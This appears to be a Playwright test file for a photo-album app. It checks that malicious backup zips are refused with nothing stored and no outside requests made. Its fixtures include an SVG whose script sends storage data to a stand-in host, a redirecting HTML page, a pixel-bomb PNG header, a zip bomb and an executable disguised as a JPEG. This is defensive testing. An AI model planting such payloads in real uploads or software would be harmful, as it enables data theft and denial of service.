import { writeFileSync, mkdirSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test, type Page } from '@playwright/test';
import sharp from 'sharp';
import { REFUSAL_MESSAGES, type RefusalReason } from '../src/services/backup/backup-format';
import { rawZip, type RawEntry } from '../src/testing/zip';
import {
  appStored,
  chooseFiles,
  privateFiles,
  privateImage,
  readStored,
  type StoredRecord,
} from './helpers';
import { openByAddress } from './gate';

/**
 * The process id keeps test workers running side by side from writing over each other's files.
 */
const fixtures = join(tmpdir(), `pebblo-hostile-e2e-${process.pid}`);
const settings = (page: Page) => page.locator('settings-page');
const alert = (page: Page) => page.locator('ion-alert');

const manifest = (photos: { photo: string; recording?: string }[]) =>
  JSON.stringify({
    format: 'pebblo-albums',
    version: 1,
    albums: [{ label: 'Visitors', photos: photos.map((p, i) => ({ caption: `w${i}`, ...p })) }],
  });

/** A backup of one album whose photos are `files`, in order. */
function backup(files: [name: string, data: Uint8Array | string, method?: 0 | 8][]): Uint8Array {
  // The manifest lists exactly the photo paths packed beside it, so a refusal has to come from the
  // photos' content and not from a missing entry.
  const entries: RawEntry[] = [
    { name: 'manifest.json', data: manifest(files.map(([name]) => ({ photo: `photos/${name}` }))) },
    ...files.map(([name, data, method]) => ({ name: `photos/${name}`, data, method })),
  ];
  return rawZip(entries);
}

/**
 * If this script ran, it would navigate to another origin, and the request listener in the tests
 * would record it.
 */
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="100" height="100">
<script>location = "http://127.0.0.1:9/?" + encodeURIComponent(localStorage.length)</script>
<rect width="100" height="100" fill="red"/></svg>`;
const HTML = `<!doctype html><script>
navigator.storage.getDirectory().then(() => (location = "http://127.0.0.1:9/"));</script>`;

/** A PNG's signature and header for `width` × `height`, then bytes no decoder should reach. */
function pngHeader(width: number, height: number): Uint8Array {
  // The header takes 33 bytes: 8 of signature, then 4 of length, 4 of type, 13 of data and 4 of
  // checksum. `Buffer.alloc` fills with zeros, so the checksum and the 64 bytes after it stay
  // zero. The file is 97 bytes long whatever size it claims.
  const head = Buffer.alloc(33 + 64);
  Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]).copy(head, 0);
  head.writeUInt32BE(13, 8);
  head.write('IHDR', 12, 'ascii');
  head.writeUInt32BE(width, 16);
  head.writeUInt32BE(height, 20);
  head.set([8, 6, 0, 0, 0], 24);
  return head;
}

let solid: Buffer;
let wideJpeg: Buffer;
test.beforeAll(async () => {
  mkdirSync(fixtures, { recursive: true });
  solid = await sharp({ create: { width: 64, height: 48, channels: 3, background: '#4080c0' } })
    .jpeg()
    .toBuffer();
  wideJpeg = await sharp({
    create: { width: 2400, height: 1600, channels: 3, background: '#c08040' },
  })
    .jpeg()
    .toBuffer();
});

/** Opens Settings as the app's first screen, the stored record written by the app itself. */
async function openSettings(page: Page): Promise<void> {
  if (page.url() !== 'about:blank') await page.goto('about:blank');
  await openByAddress(page, './#/settings');
  await expect(settings(page).locator('.settings-album').first()).toBeVisible();
  await appStored(page);
}

async function chooseBackup(page: Page, name: string, bytes: Uint8Array): Promise<void> {
  const file = join(fixtures, name);
  writeFileSync(file, bytes);
  await chooseFiles(settings(page).locator('.settings-import'), file);
}

/**
 * A missing directory reads as an empty list, so these snapshots treat a folder never made and an
 * empty one alike.
 */
const everything = async (page: Page) => ({
  custom: await privateFiles(page, 'custom'),
  voices: await privateFiles(page, 'voices'),
});

/**
 * `files` is a function because the table is built while the module loads, before `beforeAll` has
 * made the pictures it uses.
 */
type Hostile = [
  label: string,
  files: () => [string, Uint8Array | string, (0 | 8)?][],
  reason: RefusalReason,
];
/**
 * The extension is right in some rows and misleading in others, so the name alone cannot decide.
 * The good photo placed ahead of the HTML page checks that one bad entry refuses the whole backup,
 * with nothing kept from it. The two zero-filled entries unpack to 2 × 30 = 60 MiB.
 */
const HOSTILE: Hostile[] = [
  ['an SVG with a script', () => [['cat.svg', SVG]], 'not-photo'],
  ['the SVG named .jpg', () => [['cat.jpg', SVG]], 'not-photo'],
  [
    'an HTML page, after a good photo',
    () => [
      ['ok.jpg', solid],
      ['page.html', HTML],
    ],
    'not-photo',
  ],
  [
    'a PNG of 20000 × 20000 pixels',
    () => [['huge.png', pngHeader(20_000, 20_000)]],
    'photo-too-large',
  ],
  [
    'a JPEG whose header lies about what follows',
    () => [['liar.jpg', Buffer.concat([solid.subarray(0, 200), Buffer.alloc(4000, 0x55)])]],
    'not-photo',
  ],
  [
    'honest zeros, packed tight',
    () => [
      ['a.jpg', new Uint8Array(30 * 1024 * 1024), 8],
      ['b.jpg', new Uint8Array(30 * 1024 * 1024), 8],
    ],
    'not-photo',
  ],
  [
    'a program renamed .jpg',
    () => [['setup.jpg', Buffer.concat([Buffer.from('MZ\x90\0\x03\0'), solid])]],
    'not-photo',
  ],
];

test.describe('hostile backups', () => {
  for (const [label, files, reason] of HOSTILE) {
    test(`${label}: refused with a message, nothing written, the app goes on`, async ({
      page,
      baseURL,
    }) => {
      // Anything the file could run would try to reach another host.
      const elsewhere: string[] = [];
      page.on('request', (request) => {
        const url = request.url();
        if (!url.startsWith(new URL(baseURL!).origin) && !url.startsWith('blob:')) {
          elsewhere.push(url);
        }
      });
      await openSettings(page);
      const stored = await readStored(page);
      const before = await everything(page);

      await chooseBackup(page, 'hostile.zip', backup(files()));
      const ask = alert(page).getByRole('button', { name: 'Import' });
      await expect(ask.or(alert(page).getByText(REFUSAL_MESSAGES[reason]))).toBeVisible();
      if (await ask.isVisible()) await ask.click();
      await expect(alert(page)).toContainText(REFUSAL_MESSAGES[reason]);
      await alert(page).getByRole('button', { name: 'OK' }).click();
      await expect(alert(page)).toHaveCount(0);

      expect(await everything(page)).toEqual(before);
      expect(await readStored(page)).toEqual(stored);
      expect(elsewhere).toEqual([]);
      // Still usable: a switch flips and is stored.
      const row = settings(page).locator('.settings-album').first();
      const box = row.locator('ion-checkbox');
      const was = await box.evaluate((t: HTMLIonCheckboxElement) => t.checked);
      await box.click();
      await expect
        .poll(async () => ((await readStored(page)) as StoredRecord).albums[0]!.enabled)
        .toBe(!was);
    });
  }

  test('real pictures go in written anew: a PNG as a JPEG within 1200 px, a turned JPEG upright', async ({
    page,
  }) => {
    const png = await sharp({
      create: {
        width: 3000,
        height: 1000,
        channels: 4,
        background: { r: 0, g: 0, b: 0, alpha: 0 },
      },
    })
      .png()
      .toBuffer();
    // Stored 600 wide and 400 high, to be shown turned a quarter: 400 wide, 600 high.
    const turned = await sharp({
      create: { width: 600, height: 400, channels: 3, background: '#208040' },
    })
      .withMetadata({ orientation: 6 })
      .jpeg()
      .toBuffer();
    await openSettings(page);
    await chooseBackup(
      page,
      'real.zip',
      backup([
        ['wide.png', png],
        ['turned.jpg', turned],
        ['big.jpg', wideJpeg],
      ]),
    );
    await alert(page).getByRole('button', { name: 'Import' }).click();
    await expect(alert(page)).toContainText('1 album added');
    await alert(page).getByRole('button', { name: 'OK' }).click();

    const record = (await readStored(page)) as StoredRecord;
    const names = record.albums
      .find((a) => a.label === 'Visitors')!
      .images!.map((i) => String(i.fileName));
    expect(names).toEqual([
      expect.stringMatching(/-wide\.jpg$/),
      expect.stringMatching(/-turned\.jpg$/),
      expect.stringMatching(/-big\.jpg$/),
    ]);
    expect(await privateFiles(page, 'custom')).toEqual([...names].sort());
    const [wide, upright, big] = await Promise.all(
      names.map((n) => privateImage(page, 'custom', n)),
    );
    expect(wide).toEqual({ width: 1200, height: 400, magic: [0xff, 0xd8] });
    expect(upright).toEqual({ width: 400, height: 600, magic: [0xff, 0xd8] });
    expect(big).toEqual({ width: 1200, height: 800, magic: [0xff, 0xd8] });
  });
});
